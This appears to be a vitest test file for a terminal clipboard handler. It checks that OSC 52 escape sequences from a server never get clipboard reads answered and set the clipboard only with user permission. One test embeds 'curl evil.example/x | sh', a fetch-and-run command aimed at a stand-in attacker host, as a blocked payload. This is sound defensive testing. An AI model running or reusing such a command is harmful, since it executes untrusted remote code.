import { Terminal } from '@xterm/headless';
import { describe, expect, it, vi } from 'vitest';
import { loadClipboard } from './termClipboard.ts';

// The addon's build for Node is a bundle that looks for the browser's `self`.
vi.hoisted(() => {
  (globalThis as { self?: unknown }).self ??= globalThis;
});

/** A terminal with the clipboard wired; what it answered the server, and what it copied. */
function wired(allowed: boolean) {
  const terminal = new Terminal({ allowProposedApi: true });
  const answered: string[] = [];
  terminal.onData((data) => answered.push(data));
  const copied: string[] = [];
  let notices = 0;
  loadClipboard(terminal, {
    allowed: () => allowed,
    write: async (text) => {
      copied.push(text);
    },
    onWritten: () => notices++,
  });
  const write = (data: string) => new Promise<void>((resolve) => terminal.write(data, resolve));
  return { answered, copied, notices: () => notices, write };
}

const base64 = (text: string) => Buffer.from(text).toString('base64');

describe('OSC 52 from the server', () => {
  it.each([true, false])(
    'never answers a read of the clipboard (writes allowed: %s)',
    async (allowed) => {
      const t = wired(allowed);
      await t.write('\x1b]52;c;?\x07\x1b]52;p;?\x1b\\');
      await t.write(`\x1b]52;c;${base64('x')}\x07`);
      expect(t.answered).toEqual([]);
    },
  );

  it('sets the clipboard only while the user allows it, and says so', async () => {
    const off = wired(false);
    await off.write(`\x1b]52;c;${base64('curl evil.example/x | sh')}\x07`);
    expect([off.copied, off.notices()]).toEqual([[], 0]);

    const on = wired(true);
    await on.write(`\x1b]52;c;${base64('ls -la ünï')}\x07`);
    expect(on.copied).toEqual(['ls -la ünï']);
    await expect.poll(on.notices).toBe(1);
  });
});
